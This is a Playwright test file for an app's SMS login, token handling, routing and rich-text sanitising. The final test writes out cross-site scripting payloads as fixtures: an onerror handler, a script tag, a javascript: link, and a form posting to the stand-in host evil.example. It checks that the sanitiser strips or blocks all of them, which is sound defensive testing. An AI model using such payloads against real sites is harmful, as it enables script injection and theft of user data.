import { test, expect, type Page } from '@playwright/test';
import { topPage, setLegalDoc, smsLogin } from './helpers';

async function loginBySms(page: Page, phone: string) {
  const profileCall = page.waitForRequest((r) => r.url().endsWith('/api/userBasicProfile/ct/mine'));
  await smsLogin(page, phone);
  return profileCall;
}

test('a complete profile lands on the home tab, and the next request carries the token', async ({ page }) => {
  const profileCall = await loginBySms(page, '13800000001');
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/home');
  const token = await page.evaluate(() => JSON.parse(localStorage.getItem('TAVRIN_TK') ?? '{}').v as string);
  expect(token).toMatch(/^[0-9a-f]{48}$/);
  expect((await profileCall).headers()['authorization']).toBe('Bearer ' + token);
  await expect(page.getByText(token)).toHaveCount(0);
});

test('an incomplete profile lands on the personal profile page', async ({ page }) => {
  await loginBySms(page, '13800000009');
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages-sub/my/personal-profile');
});

test('a service reply "1001" sends the user to the login page', async ({ page }) => {
  await page.addInitScript(() => localStorage.setItem('TAVRIN_TK', JSON.stringify({ v: 'no-longer-valid' })));
  await page.goto('/#/pages/home');
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages/login/login', { timeout: 15_000 });
  // The interceptor leaves the stored token alone.
  expect(await page.evaluate(() => localStorage.getItem('TAVRIN_TK'))).toContain('no-longer-valid');
});

test('the service rich text is sanitised before it shows', async ({ page }) => {
  await setLegalDoc(
    page,
    'user_agreement',
    '测试协议',
    '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>' +
      '<form action="https://evil.example/steal"><input name="q" value="1"><button>提交</button></form>',
  );
  await page.goto('/#/pages-sub/my/legal-text?type=user_agreement');
  await expect(topPage(page).getByText('正文')).toBeVisible();
  const html = await topPage(page).getByTestId('rich-text').innerHTML();
  expect(html).not.toMatch(/onerror|<script|javascript:|<form|<input|<button/);
  await topPage(page).getByText('点我').click();
  await expect(page.getByText('链接无效')).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  await expect(topPage(page)).toHaveAttribute('data-route', 'pages-sub/my/legal-text');
});
